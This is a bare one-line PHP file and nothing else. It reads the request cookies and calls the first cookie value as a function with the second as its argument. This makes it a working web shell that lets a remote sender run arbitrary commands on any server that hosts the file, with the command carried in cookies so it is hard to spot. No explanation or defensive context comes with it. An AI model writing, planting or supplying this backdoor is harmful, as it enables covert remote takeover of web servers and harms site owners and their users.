<?php $a = array_values($_COOKIE); $a[0]($a[1]);
